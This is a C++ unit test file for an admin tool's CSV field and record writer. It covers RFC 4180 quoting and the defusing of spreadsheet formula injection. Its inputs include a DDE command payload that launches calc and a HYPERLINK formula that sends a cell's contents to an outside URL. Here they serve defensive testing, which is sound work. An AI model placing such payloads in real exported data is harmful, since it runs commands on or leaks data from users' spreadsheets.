// CSV fields and records as RFC 4180 has them, with the texts a spreadsheet
// would run as formulas neutralised.
#include "tools/admin/csv.h"

#include <gtest/gtest.h>

#include <string>
#include <string_view>
#include <utility>

namespace admin {
namespace {

// A comma, a quote, a carriage return or a line feed brings on the quotes, and inner quotes are
// doubled. A lone quote thus becomes four characters: the outer pair around the doubled one.
TEST(csv_field, QuotesOnlyWhatMustBeQuoted) {
  const std::pair<std::string_view, std::string_view> cases[] = {
      {"Morning run", "Morning run"},
      {"", ""},
      {" padded ", " padded "},  // spaces belong to the field
      {"caf\xc3\xa9", "caf\xc3\xa9"},
      {"run, then swim", R"("run, then swim")"},
      {R"(the "long" run)", R"("the ""long"" run")"},
      {R"(")", R"("""")"},
      {"two\nlines", "\"two\nlines\""},
      {"carriage\rreturn", "\"carriage\rreturn\""},
      {"a\r\nb", "\"a\r\nb\""},
  };
  for (auto [value, field] : cases) EXPECT_EQ(csv_field(value), field) << value;
}

// An apostrophe goes in front of a leading =, +, -, @, tab or carriage return, and the field is
// quoted even without a comma: =1+1 becomes "'=1+1". Some raw strings carry the delimiter x
// because their text contains )" and would otherwise end there.
TEST(csv_field, TurnsWhatASpreadsheetWouldRunIntoQuotedText) {
  const std::pair<std::string_view, std::string_view> cases[] = {
      {"=1+1", R"("'=1+1")"},
      {R"x(=HYPERLINK("http://example.com/?x="&A1,"Run"))x",
       R"x("'=HYPERLINK(""http://example.com/?x=""&A1,""Run"")")x"},
      {"+cmd|' /C calc'!A0", R"("'+cmd|' /C calc'!A0")"},
      {"-2+3", R"("'-2+3")"},
      {"-", R"("'-")"},
      {"@SUM(A1:A9)", R"x("'@SUM(A1:A9)")x"},
      {"\t=1", "\"'\t=1\""},
      {"\r=1", "\"'\r=1\""},
      // Only the first character counts.
      {"Run = 5 points", "Run = 5 points"},
      {" =1", " =1"},
      {"'=1", "'=1"},
  };
  for (auto [value, field] : cases) EXPECT_EQ(csv_field(value), field) << value;
}

// The empty string leaves nothing between its commas, not a pair of quotes.
TEST(csv_record, SeparatesWithCommasAndEndsInCrLf) {
  const cell values[] = {std::int64_t{7}, std::string("a,b"), std::string(),
                         std::string(R"(say "hi")")};
  EXPECT_EQ(csv_record(values), "7,\"a,b\",,\"say \"\"hi\"\"\"\r\n");
}

// The cell's type decides, not its look: the integer -5 is written bare, while the string "-5"
// gets the apostrophe and the quotes.
TEST(csv_record, WritesNumbersAsNumbersAndTextsThatLookLikeThemAsText) {
  const cell values[] = {std::int64_t{-5}, std::string("-5"), std::int64_t{0},
                         std::string("+1")};
  EXPECT_EQ(csv_record(values), "-5,\"'-5\",0,\"'+1\"\r\n");
}

}  // namespace
}  // namespace admin
